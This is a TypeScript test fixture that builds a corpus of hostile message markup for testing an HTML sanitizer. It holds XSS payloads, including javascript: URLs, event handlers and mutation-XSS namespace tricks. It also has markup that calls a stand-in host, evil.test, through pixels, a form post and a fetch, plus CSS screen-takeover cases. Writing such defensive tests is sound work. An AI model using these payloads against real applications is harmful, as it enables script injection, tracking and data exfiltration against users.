/**
 * Rich texts an attacker could put into a message, by what they try: run code, reach another
 * host, or take the screen (cover it, hide the header, navigate the app away). In the texts,
 * RUN is code that marks the page when it runs, EVIL an address on another host and CLOUD the
 * cloud's own origin.
 */
export interface HostileCase {
  /**
   * Group and label joined, as in "runs code: script element", so a failing case can be found
   * again in the tables below.
   */
  name: string;
  /**
   * Ready to use as a message text: the CLOUD placeholder has already been replaced and the
   * surrounding paragraphs added.
   */
  markup: string;
}

/**
 * Sets the mark on the outermost window, so code running inside a frame marks the page and not
 * merely its own document. It contains neither quotes nor spaces, which lets the same text stand
 * in double-quoted and unquoted attributes as well as in script elements.
 */
const RUN = 'top.__pwned=1';
/**
 * Has no trailing slash because the entries append their own path. Some entries spell the host
 * name out instead of using this constant, so the two have to change together. Names ending in
 * .test are reserved and do not belong to a public site.
 */
const EVIL = 'http://evil.test';

/**
 * Pairs of label and markup. Some act as soon as they are drawn, others only on a tap or pointer
 * event, so drawing alone does not exercise them all. Unbalanced tags are part of the case: in
 * "unclosed tag with handler" the parser ends the image tag at the ">" of the paragraph that
 * follows, so tidying the text would change what is tested. The last entry never sets the mark;
 * its sign is a request to the other host after a cloud picture has loaded.
 */
const runs: Array<[string, string]> = [
  ['script element', `<script>${RUN}</script>`],
  ['error handler', `<img src=x onerror="${RUN}">`],
  ['upper-case script address', `<IMG SRC=JaVaScRiPt:${RUN}>`],
  ['unclosed tag with handler', `<img src="x" onerror="${RUN}" `],
  ['svg load handler', `<svg onload="${RUN}"></svg>`],
  ['script inside svg', `<svg><script>${RUN}</script></svg>`],
  ['svg animation handler', `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`],
  [
    'svg set of a handler',
    `<svg><set attributeName="onmouseover" to="${RUN}"/><rect width="50" height="50"/></svg>`,
  ],
  ['svg link to script', `<svg><a xlink:href="javascript:${RUN}"><text x="20" y="20">图</text></a></svg>`],
  [
    'mathml action link',
    `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">式</maction></math>`,
  ],
  ['body load handler', `<body onload="${RUN}">正文</body>`],
  ['frame document', `<iframe srcdoc="<script>${RUN}</script>"></iframe>`],
  ['frame script address', `<iframe src="javascript:${RUN}"></iframe>`],
  ['object script address', `<object data="javascript:${RUN}"></object>`],
  ['embed script address', `<embed src="javascript:${RUN}">`],
  ['link script address', `<a href="javascript:${RUN}">点我</a>`],
  ['entity-encoded script address', `<a href="&#106;avascript:${RUN}">点我</a>`],
  ['tab inside script address', `<a href="java&#x09;script:${RUN}">点我</a>`],
  ['data document link', `<a href="data:text/html,<script>${RUN}</script>">点我</a>`],
  ['form action to script', `<form><button formaction="javascript:${RUN}">提交</button></form>`],
  ['autofocus input', `<input autofocus onfocus="${RUN}">`],
  ['autofocus select', `<select autofocus onfocus="${RUN}"><option>一</option></select>`],
  ['autofocus text area', `<textarea autofocus onfocus="${RUN}"></textarea>`],
  ['details toggle', `<details open ontoggle="${RUN}"><summary>详情</summary>内容</details>`],
  ['marquee start', `<marquee onstart="${RUN}">滚动</marquee>`],
  ['media source error', `<video><source onerror="${RUN}"></video>`],
  ['audio error', `<audio src="x" onerror="${RUN}"></audio>`],
  [
    'click and pointer handlers',
    `<div onclick="${RUN}" onpointerover="${RUN}" style="height:120px">点这里</div>`,
  ],
  ['custom element handler', `<x-widget onclick="${RUN}">组件</x-widget>`],
  ['style mutation', `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`],
  [
    'mathml namespace confusion',
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${RUN}&gt;">`,
  ],
  ['nested form confusion', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`],
  ['noscript confusion', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  ['template content', `<template><img src=x onerror=${RUN}></template>`],
  ['refresh to script', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
  ['style sheet script import', `<style>@import 'javascript:${RUN}';</style>`],
  ['style script background', `<div style="background-image:url(javascript:${RUN})">背景</div>`],
  ['picture load starts a request', `<img src="CLOUD/files/products/k83.svg" onload="fetch('${EVIL}/x')">`],
];

/**
 * The sign to look for here is a request to the other host, not the mark on the page. Link, ping
 * and form entries send theirs only when used. In "user name hiding the host" the origin lands
 * before the "@", so a cloud at localhost, port 4000, is read as user name and password, and the
 * real host is the part after it. Each doubled backslash in the source yields one in the text, and
 * browsers read these as slashes in an http address.
 */
const requests: Array<[string, string]> = [
  ['tracking pixel', `<img src="${EVIL}/track.gif" width="1" height="1">`],
  ['protocol-relative picture', `<img src="//evil.test/p.gif">`],
  ['backslash picture address', `<img src="http:\\\\evil.test\\p.gif">`],
  ['user name hiding the host', `<img src="CLOUD@evil.test/p.gif">`],
  ['picture set', `<img srcset="${EVIL}/s.png 2x" src="CLOUD/files/products/k83.svg">`],
  [
    'picture sources',
    `<picture><source srcset="${EVIL}/pic.png"><img src="CLOUD/files/products/k83.svg"></picture>`,
  ],
  ['video poster', `<video poster="${EVIL}/poster.png" src="${EVIL}/v.mp4" autoplay muted></video>`],
  ['audio autoplay', `<audio src="${EVIL}/a.mp3" autoplay></audio>`],
  ['frame', `<iframe src="${EVIL}/frame"></iframe>`],
  ['object', `<object data="${EVIL}/obj"></object>`],
  ['embed', `<embed src="${EVIL}/embed">`],
  ['style sheet link', `<link rel="stylesheet" href="${EVIL}/s.css">`],
  ['prefetch link', `<link rel="prefetch" href="${EVIL}/prefetch">`],
  ['style sheet import', `<style>@import url(${EVIL}/i.css); body{background:url(${EVIL}/b.png)}</style>`],
  [
    'remote font',
    `<style>@font-face{font-family:x;src:url(${EVIL}/f.woff)} p{font-family:x}</style><p>字</p>`,
  ],
  ['style background', `<div style="background:url(${EVIL}/bg.png)">背景</div>`],
  ['style image set', `<div style="background-image:image-set('${EVIL}/set.png' 1x)">背景</div>`],
  ['svg image', `<svg><image href="${EVIL}/i.png" width="10" height="10"/></svg>`],
  [
    'table backgrounds',
    `<table background="${EVIL}/t.png"><tr><td background="${EVIL}/td.png">格</td></tr></table>`,
  ],
  ['body background', `<body background="${EVIL}/body.png">正文</body>`],
  ['image input', `<input type="image" src="${EVIL}/in.png">`],
  ['link ping', `<a href="${EVIL}/p" ping="${EVIL}/ping">链接</a>`],
  ['refresh to another host', `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`],
  ['base address', `<base href="${EVIL}/"><img src="rel.png"><a href="rel">相对链接</a>`],
  [
    'form sending typed text',
    `<form action="${EVIL}/f" method="post"><input name="phone" value="13800000000"><button>提交</button></form>`,
  ],
];

/**
 * These need neither code nor a foreign request: the effect lies in styles, class names, ids and
 * links, so it shows only in layout, visibility or the current route. The entries with "van-" and
 * "vela-" classes work through the page's own style names and lose their meaning if those are
 * renamed.
 */
const takeovers: Array<[string, string]> = [
  ['fixed cover', `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">盖住</div>`],
  [
    'full-screen off-site link',
    `<a href="${EVIL}/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">全屏链接</a>`,
  ],
  [
    'absolute over the header',
    `<div style="position:absolute;top:-300px;left:0;width:400px;height:400px;background:red"></div>`,
  ],
  ['transform over the header', `<div style="transform:translateY(-400px) scale(3);background:red">移</div>`],
  ['negative margin', `<div style="margin-top:-600px;height:900px;background:red">负边距</div>`],
  ['sticky wall', `<div style="position:sticky;top:0;z-index:999;height:2000px;background:red">粘</div>`],
  ['kit overlay class', `<div class="van-overlay" style="z-index:9999">遮罩</div>`],
  ['kit toast class', `<div class="van-popup van-popup--center van-toast">假提示</div>`],
  ['hide everything', `<style>*{display:none!important}</style>`],
  ['hide the header', `<style>.vela-header,.vela-back{visibility:hidden}</style>`],
  ['open dialog', `<dialog open style="position:fixed;inset:0">对话框</dialog>`],
  ['huge text', `<span style="font-size:900px">大</span>`],
  ['transparent layer', `<div style="position:fixed;inset:0;opacity:0;z-index:99999">透明层</div>`],
  [
    'element clobbering',
    `<div id="app">覆盖</div><img name="getElementById" src="CLOUD/files/products/k83.svg">`,
  ],
  ['in-app route link', `<a href="#/login">回到登录</a>`],
  ['top-level link', `<a href="/" target="_top">顶层</a>`],
  ['very wide block', `<div style="width:5000px">很宽的内容</div>`],
];

/**
 * The origin has to come without a trailing slash: entries add their own path, and the one with
 * "@" needs the host directly before it. Each call builds a new array and leaves the tables
 * unchanged.
 */
export function hostileCorpus(cloudOrigin: string): HostileCase[] {
  // Takes the group first and returns the function that map applies to each pair. The plain
  // paragraphs before and after the markup give a caller harmless text to look for, to tell a
  // cleaned message from one that was emptied or covered. Every CLOUD in a text is replaced, not
  // just the first.
  const label =
    (group: string) =>
    ([name, markup]: [string, string]) => ({
      name: `${group}: ${name}`,
      markup: `<p>请注意</p>${markup.replaceAll('CLOUD', cloudOrigin)}<p>以上为通知内容</p>`,
    });
  // Keeps the order of the tables, group after group. The prefix also keeps apart labels that
  // sound alike, such as the frame entries of the first two groups.
  return [
    ...runs.map(label('runs code')),
    ...requests.map(label('reaches another host')),
    ...takeovers.map(label('takes the screen')),
  ];
}
